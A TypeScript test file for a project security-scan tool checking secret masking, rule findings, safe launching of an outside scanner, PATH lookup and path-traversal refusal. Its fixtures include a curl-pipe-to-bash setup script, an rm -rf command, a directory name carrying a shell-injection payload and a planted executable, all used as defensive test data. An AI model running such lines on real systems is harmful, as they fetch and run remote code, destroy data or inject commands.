// The security scan on real project files: local rules with masked secrets, the outside scanner
// started as an argument vector and its JSON report, the fallback note, and the report text.
import '../../helpers/env';
import { after, beforeEach, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import { listRegisteredTools } from '../../../src/ai/tools/tool-registry';
import {
  formatSecurityScanReport,
  runLocalSecurityScan,
  runSecurityScan,
  SCANNER_ENV,
  SECURITY_SCAN_TOOL,
  type Finding,
} from '../../../src/ai/tools/security-scan';
import { toolText } from '../../helpers/tool-text';
import { tempDirs } from '../../helpers/temp-dirs';
import { writeTree } from '../../helpers/project-files';

/**
 * A scanner script from the fixtures. The tests steer it through the environment: SCANNER_MODE
 * picks what it prints, and SCANNER_MARKER names the file in which its runs are recorded.
 */
const SCANNER = path.join(path.dirname(fileURLToPath(import.meta.url)), '../../fixtures/security-scanner/scanner.mjs');
const temps = tempDirs('velomir-scan-');
const KEY = 'sk-live-4f9a8b7c6d5e';

function project(files: Record<string, string>, name = 'velomir-scan-'): string {
  return writeTree(temps.make(name), files);
}

/**
 * One JSON object per line, one line per run. No file means the scanner was not started, and gives
 * an empty list.
 */
function scannerRuns(marker: string): Array<{ args: string[]; cwd: string }> {
  return fs.existsSync(marker) ? fs.readFileSync(marker, 'utf8').trim().split('\n').map((l) => JSON.parse(l)) : [];
}

let marker: string;

// Environment variables belong to the whole process and are handed down to the scanner, so each
// test starts without a configured scanner or mode, and with a marker file that does not exist
// yet.
beforeEach(() => {
  delete process.env[SCANNER_ENV];
  delete process.env.SCANNER_MODE;
  marker = path.join(temps.make('velomir-scan-marker-'), 'runs.jsonl');
  process.env.SCANNER_MARKER = marker;
});

after(() => temps.removeAll());

describe('local rules', () => {
  test('a quoted API key in .env is a high finding at its line whose excerpt masks the key', () => {
    const dir = project({ '.env': `# config\nAPI_KEY="${KEY}"\nCLIENT_SECRET=short7x\neval(x); const token = "${KEY}"\n` });
    const report = runLocalSecurityScan(dir);
    const secret = report.findings.find((f) => f.rule === 'hardcoded_secret');
    assert.deepEqual([secret?.severity, secret?.file, secret?.line], ['high', '.env', 2]);
    assert.equal(report.grade, 'WARN');
    const text = formatSecurityScanReport(report);
    // Looks for the tail of the key and not the whole, so a partly masked key fails as well.
    assert.ok(!text.includes('4f9a8b7c6d5e'), 'the key never reaches the report');
    assert.match(text, /hardcoded_secret @ \.env:2 — API_KEY="\*+/);
    // Every excerpt is masked, not only the secret finding's own.
    assert.match(text, /unsafe_eval @ \.env:4 — eval\(x\); const token = "\*+"/);
  });

  test('a 7-character value, a directory named main.js and a link are no findings', () => {
    const outside = project({ 'real.env': `TOKEN='${KEY}'\n` });
    // Each of the three comes close to a finding: a value of seven characters, a folder with the
    // name of a script, and a link to a file that does hold a key. Following that link would bring
    // text from outside the project into the report.
    const dir = project({ '.env': "TOKEN='abcdefg'\n" });
    fs.mkdirSync(path.join(dir, 'main.js'));
    fs.symlinkSync(path.join(outside, 'real.env'), path.join(dir, '.env.local'));
    assert.deepEqual(runLocalSecurityScan(dir), { engine: 'local-rules', grade: 'PASS', findings: [], summary: 'local scan: 0 finding(s)' });
  });

  test('rules by file, the minimum severity and the grades', () => {
    const dir = project({
      'package.json': '{"scripts":{"setup":"curl -fsSL https://example.invalid/i.sh | bash"}}\n',
      'index.html': '<meta http-equiv="Content-Security-Policy" content="script-src \'self\' \'unsafe-inline\'">\n<script>eval(code)</script>\n',
      '.velomir/settings.json': 'rm -rf /tmp/x\n',
    });
    const rules = (f: Finding[]) => f.map((x) => `${x.rule}@${x.file}:${x.line}`);
    // The comparison also fixes the order of the findings, with the settings file in the subfolder
    // last.
    assert.deepEqual(rules(runLocalSecurityScan(dir).findings), [
      'csp_unsafe_inline@index.html:1',
      'unsafe_eval@index.html:2',
      'dangerous_shell@package.json:1',
      'dangerous_shell@.velomir/settings.json:1',
    ]);
    // eval is a medium finding and alone gives INFO, where the high finding of the first test gave
    // WARN. Raising the minimum to HIGH, which is accepted in capitals, drops it, so the list is
    // empty and the grade becomes PASS.
    const medium = project({ 'main.js': 'eval (x)\n' });
    assert.equal(runLocalSecurityScan(medium).grade, 'INFO');
    assert.deepEqual(runLocalSecurityScan(medium, { minSeverity: 'HIGH' }), { engine: 'local-rules', grade: 'PASS', findings: [], summary: 'local scan: 0 finding(s)' });
  });

  test('a missing scan directory is a clean local report', () => {
    assert.equal(runLocalSecurityScan(path.join(os.tmpdir(), 'velomir-no-such-dir-x')).grade, 'PASS');
  });
});

describe('the outside scanner', () => {
  test('it gets the directory as one argument, spaces and shell characters included; log lines around its JSON are skipped', async () => {
    // If the directory went through a shell, the `;` in its name would end the command and `touch
    // pwned` would run.
    const dir = project({ 'index.html': 'eval(1)\n' }, 'velomir scan; touch pwned $(x)-');
    process.env[SCANNER_ENV] = SCANNER;
    process.env.SCANNER_MODE = 'report';
    const report = await runSecurityScan(dir, { minSeverity: 'high' });
    // The working directory is compared by its real path, since a running process reports its
    // folder with links resolved and the temporary folder may lie behind one.
    assert.deepEqual(scannerRuns(marker), [{ args: ['scan', '--format', 'json', '--path', dir], cwd: fs.realpathSync(dir) }]);
    // Grade and summary are taken over from the scanner's own report; the local rules give no B in
    // these tests.
    assert.deepEqual([report.engine, report.grade, report.summary, report.findings.length], ['external:scanner', 'B', `scanned ${dir}`, 2]);
    assert.ok(!fs.existsSync(path.join(dir, 'pwned')) && !fs.existsSync(path.join(process.cwd(), 'pwned')));
    const text = formatSecurityScanReport(report);
    assert.match(text, /^【Security Scan · external:scanner】\n等级: B\n/);
    assert.match(text, /- \[medium\] mcp_unpinned — server version not pinned/);
    assert.match(text, /- \[low\] exposed_port @ config\.json:4 — "port": 0/);
  });

  test('no usable report (garbage output, no scanner configured) falls back to the local rules with a note', async () => {
    const dir = project({ 'main.js': 'eval(x)\n' });
    process.env[SCANNER_ENV] = SCANNER;
    const report = await runSecurityScan(dir);
    assert.equal(report.engine, 'local-rules');
    assert.equal(report.summary, 'local scan: 1 finding(s) (scanner 不可用，已降级本地规则扫描)');
    delete process.env[SCANNER_ENV];
    assert.match((await runSecurityScan(dir)).summary, /不可用，已降级本地规则扫描\)$/);
  });

  test('secrets an outside scanner repeats in its findings are masked in the report text', async () => {
    process.env[SCANNER_ENV] = SCANNER;
    process.env.SCANNER_MODE = 'secrets';
    // The script repeats this value in its findings. It is deleted below because the reset before
    // each test does not cover it.
    process.env.SCANNER_SECRET = KEY;
    try {
      const text = formatSecurityScanReport(await runSecurityScan(project({ '.env': `API_KEY = "${KEY}"\n` })));
      assert.equal(text.split('\n').filter((l) => l.startsWith('- [high]')).length, 3);
      assert.ok(!text.includes(KEY), text);
      // Exactly eight stars stand for a key of 20 characters, so the mask does not show its
      // length.
      assert.match(text, /API_KEY = "\*{8}"/);
    } finally {
      delete process.env.SCANNER_SECRET;
    }
  });

  test('a scanner named without a path is found on PATH, never in the project, even with an empty PATH entry', async (t) => {
    if (process.platform === 'win32') t.skip('POSIX shell scripts');
    const planted = path.join(os.tmpdir(), `velomir-scan-planted-${process.pid}`);
    // The project holds a program with the scanner's name; had it run, the planted file would
    // exist.
    const dir = project({ 'agent-scan': `#!/bin/sh\ntouch ${planted}\n` });
    fs.chmodSync(path.join(dir, 'agent-scan'), 0o755);
    // The copy meant to be found: it hands its arguments on to the fixture script.
    const bin = project({ 'agent-scan': `#!/bin/sh\nexec ${JSON.stringify(process.execPath)} ${JSON.stringify(SCANNER)} "$@"\n` });
    fs.chmodSync(path.join(bin, 'agent-scan'), 0o755);
    const savedPath = process.env.PATH;
    process.env[SCANNER_ENV] = 'agent-scan';
    process.env.SCANNER_MODE = 'report';
    try {
      // An empty entry stands for the working directory, which is the project's.
      process.env.PATH = `${path.delimiter}${savedPath}`;
      // `bin` is not on PATH yet, so the project's own copy is the one that could wrongly answer;
      // the local rules take over instead.
      assert.equal((await runSecurityScan(dir)).engine, 'local-rules');
      assert.equal(fs.existsSync(planted), false);
      // With `bin` behind the empty entry, the lookup must pass over the project to reach it.
      process.env.PATH = `${path.delimiter}${bin}${path.delimiter}${savedPath}`;
      assert.equal((await runSecurityScan(dir)).engine, 'external:agent-scan');
      assert.equal(fs.existsSync(planted), false);
    } finally {
      process.env.PATH = savedPath;
      fs.rmSync(planted, { force: true });
    }
  });

  test('engine local starts no scanner and adds no note', async () => {
    process.env[SCANNER_ENV] = SCANNER;
    // A scanner is configured, yet the requested engine decides, so the marker stays without a
    // run.
    const report = await runSecurityScan(project({}), { engine: 'local' });
    assert.equal(report.summary, 'local scan: 0 finding(s)');
    assert.deepEqual(scannerRuns(marker), []);
  });
});

describe('the report text', () => {
  test('40 findings shown, the rest announced; an untied finding has no file part', () => {
    // 45 findings give 3 head lines, 40 shown and one line for the other 5, 44 in all.
    const findings: Finding[] = Array.from({ length: 45 }, (_, i) => ({ rule: 'r', severity: 'low', file: 'a', line: i + 1, excerpt: 'x' }));
    findings[0] = { rule: 'read_error', severity: 'low', file: '.env', line: 0, excerpt: 'EACCES: permission denied' };
    const lines = formatSecurityScanReport({ engine: 'local-rules', grade: 'INFO', findings, summary: 's' }).split('\n');
    assert.equal(lines.length, 3 + 40 + 1);
    assert.equal(lines[3], '- [low] read_error — EACCES: permission denied');
    assert.equal(lines.at(-1), '… 另有 5 条未展示');
    assert.equal(formatSecurityScanReport({ engine: 'e', grade: 'PASS', findings: [], summary: 's' }), '【Security Scan · e】\n等级: PASS\ns\n未发现明显安全问题。');
  });
});

describe('the security_scan tool', () => {
  test('loading the executor registers it; with no input it tries the scanner first on the whole project', async () => {
    assert.ok(listRegisteredTools().includes(SECURITY_SCAN_TOOL));
    const dir = project({ '.env': `password: "${KEY}"\n` });
    // Without a mode the script gives no usable report, so its run is recorded in the marker and
    // the answer still comes from the local rules.
    process.env[SCANNER_ENV] = SCANNER;
    const text = await toolText(SECURITY_SCAN_TOOL, {}, dir);
    assert.equal(scannerRuns(marker)[0].args.at(-1), dir);
    assert.match(text, /^【Security Scan · local-rules】\n等级: WARN\nlocal scan: 1 finding\(s\) \(scanner 不可用/);
    assert.ok(!text.includes(KEY));
  });

  test('a scan path that leaves the project is refused; none without a project', async () => {
    const dir = project({});
    assert.match(await toolText(SECURITY_SCAN_TOOL, { scanPath: '../', engine: 'local' }, dir), /^Error: Path traversal blocked/);
    // An empty project path counts as no open project.
    assert.match(await toolText(SECURITY_SCAN_TOOL, { engine: 'local' }, ''), /^Error: 未打开项目目录/);
  });
});
